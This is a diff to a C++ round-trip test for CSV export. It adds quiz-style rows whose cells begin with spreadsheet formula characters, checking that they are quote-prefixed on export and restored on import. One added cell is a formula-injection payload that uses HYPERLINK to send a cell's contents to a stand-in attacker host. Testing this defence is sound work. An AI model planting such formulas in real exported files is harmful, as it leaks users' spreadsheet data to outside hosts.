@@ -35,7 +35,10 @@ TEST_F(RoundTrip, TrickyTextComesBackByteForByte) {
                "2") +
         CsvRow("ANSWER: is this line a question?", "A. yes", "B) no", "answer: c", "-", "4") +
         CsvRow("Übung: «été» ½ ☺ ╔═╗ ∞ ±", "café", "naïve", "Straße", "ÿ", "1") +
-        CsvRow(q74, c25, c25, c25, c25, "3") + CsvRow("  spaced  ", " a", "b ", " c ", "d", "1");
+        CsvRow(q74, c25, c25, c25, c25, "3") + CsvRow("  spaced  ", " a", "b ", " c ", "d", "1") +
+        // Texts a spreadsheet would run go out with the quote prefix and come back without it.
+        CsvRow("=HYPERLINK(\"http://e.vil/\"&A1,\"x\")", "+1", "-1", "@A1", "'=2", "1") +
+        CsvRow("'quoted'", "''@x", "a-b", "'", "x", "2");
     Check("tricky", source);
 }
 
